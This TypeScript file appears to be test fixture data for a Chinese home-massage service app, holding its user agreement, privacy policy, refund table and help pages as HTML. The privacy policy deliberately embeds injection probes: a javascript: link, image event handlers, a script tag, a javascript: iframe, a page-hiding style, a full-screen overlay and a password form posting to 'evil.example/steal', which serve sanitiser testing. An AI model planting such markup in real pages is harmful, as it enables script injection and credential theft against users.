// The service's text documents, as its editors write them: rich markup with the odd picture,
// table and link. The privacy policy also carries markup that must never run in the app.

const picture = (name: string) => `/assets/img/xcx/static/agreement/${name}`

const agreement = `
<h3>栖禾上门服务用户协议</h3>
<p>欢迎使用<strong>栖禾</strong>上门按摩服务。请您在注册和使用前仔细阅读本协议，<span style="color:#EC0A23;font-weight:bold">特别是加粗的免责条款</span>。</p>
<h4>一、服务内容</h4>
<p>栖禾为您提供技师预约、上门服务、到店服务及相关的售后服务。</p>
<ul><li>预约前请确认服务地址与时间；</li><li>技师出发后取消订单，可能产生路费；</li><li>服务结束后，您可以对技师进行评价。</li></ul>
<h4>二、账号使用</h4>
<p>您应妥善保管账号与验证码，因您个人原因导致的损失由您自行承担。</p>
<p style="text-align:right;color:#666">更新日期：2024年3月1日</p>
`

/**
 * Ordinary policy text followed by markup the app has to neutralise. The link, image, script,
 * frame and click handler each write their own word to `window.__probe`, so its value tells which
 * kind ran. The style would blank the page, the fixed box would cover it, and the form asks for a
 * password. Keep the words distinct when editing. The web page of the same name has its own short
 * body and shares none of this.
 */
const privacy = `
<h3>栖禾隐私政策</h3>
<p>我们非常重视您的个人信息保护。本政策说明我们如何收集、使用和保护您的信息。</p>
<p><img src="${picture('privacy_690x200.png')}" width="690" height="200" alt="隐私保护"></p>
<h4>一、我们收集的信息</h4>
<table border="1"><thead><tr><th>信息</th><th>用途</th></tr></thead>
<tbody><tr><td>手机号码</td><td>登录与订单通知</td></tr><tr><td>位置信息</td><td>推荐附近技师</td></tr><tr><td>服务地址</td><td>技师上门服务</td></tr></tbody></table>
<h4>二、联系我们</h4>
<p>如有疑问，请访问<a href="https://www.qihe.example/privacy">栖禾官网</a>或<a href="javascript:window.__probe='link'">点此联系客服</a>。</p>
<img src="${picture('shield_40x40.png')}" onload="window.__probe='img'" onerror="window.__probe='img'">
<script>window.__probe='script'</script>
<iframe src="javascript:window.__probe='frame'"></iframe>
<style>body{display:none}</style>
<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000"></div>
<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"></form>
<p onclick="window.__probe='click'">本政策自发布之日起生效。</p>
`

/**
 * The document here with an ordered list; the user agreement has the unordered one.
 */
const registration = `
<h3>栖禾用户注册协议</h3>
<p>注册即表示您同意遵守栖禾的各项服务规则。注册成功后，新用户可获得<strong>新人优惠券</strong>。</p>
<ol><li>每个手机号码只能注册一个账号；</li><li>请勿将账号转让或出借他人。</li></ol>
`

const copyright = `
<h3>版权声明</h3>
<p>栖禾应用内的文字、图片、标识等内容的版权归栖禾所有，未经许可不得转载或使用。</p>
`

/**
 * Headings and paragraphs only, with no inline styling.
 */
const support = `
<h3>帮助中心</h3>
<h4>如何预约技师？</h4>
<p>在首页或技师页选择技师，选好服务项目、时间和地址后提交订单并支付即可。</p>
<h4>如何申请退款？</h4>
<p>在订单详情中点击“申请退款”，填写原因后提交，平台会在 1–3 个工作日内处理。</p>
`

/**
 * Served under /ajax/cancellation, but it covers closing an account, not cancelling an order.
 */
const cancellation = `
<h3>栖禾上门按摩注销协议</h3>
<p>注销账号后，您的余额、优惠券、会员权益将<strong>全部清空且无法恢复</strong>。</p>
<p>请确认账号内没有进行中的订单后再申请注销。</p>
`

/**
 * Headed as a liability statement, though its table gives the refund shares by moment of
 * cancellation.
 */
const refunds = `
<h3>责任声明</h3>
<table border="1"><thead><tr><th>取消时间</th><th>退款比例</th></tr></thead>
<tbody><tr><td>技师接单前</td><td>100%</td></tr><tr><td>技师出发后</td><td>扣除路费</td></tr><tr><td>服务开始后</td><td>不予退款</td></tr></tbody></table>
<p>服务过程中如有身体不适，请立即告知技师并停止服务。</p>
`

/**
 * Its picture path comes from `picture` and is relative to the host, so whatever shows the markup
 * has to resolve it.
 */
const aboutus = `
<h3>关于栖禾</h3>
<p><img src="${picture('about_690x300.png')}" width="690" height="300" alt="栖禾"></p>
<p>栖禾是一家专注上门按摩与养生服务的平台，连接用户与专业技师，让放松触手可及。</p>
`

/** Document path under /api → its markup. */
export const documents: Readonly<Record<string, string>> = {
  '/ajax/agreement': agreement,
  '/ajax/privacy': privacy,
  '/ajax/registration': registration,
  '/ajax/copyright': copyright,
  '/ajax/support': support,
  '/ajax/cancellation': cancellation,
  '/ajax/refunds': refunds,
  '/ajax/aboutus': aboutus,
}

/** The service's own web pages behind the one-click screen's links: plain, script-free pages. */
export const webPages: Readonly<Record<string, { title: string; body: string }>> = {
  agreement: { title: '用户协议', body: agreement },
  privacy: {
    title: '隐私政策',
    body: `<h3>栖禾隐私政策</h3><p>我们非常重视您的个人信息保护。我们仅为登录、订单通知、推荐附近技师和上门服务收集手机号码、位置信息和服务地址。</p><p>本政策自发布之日起生效。</p>`,
  },
}
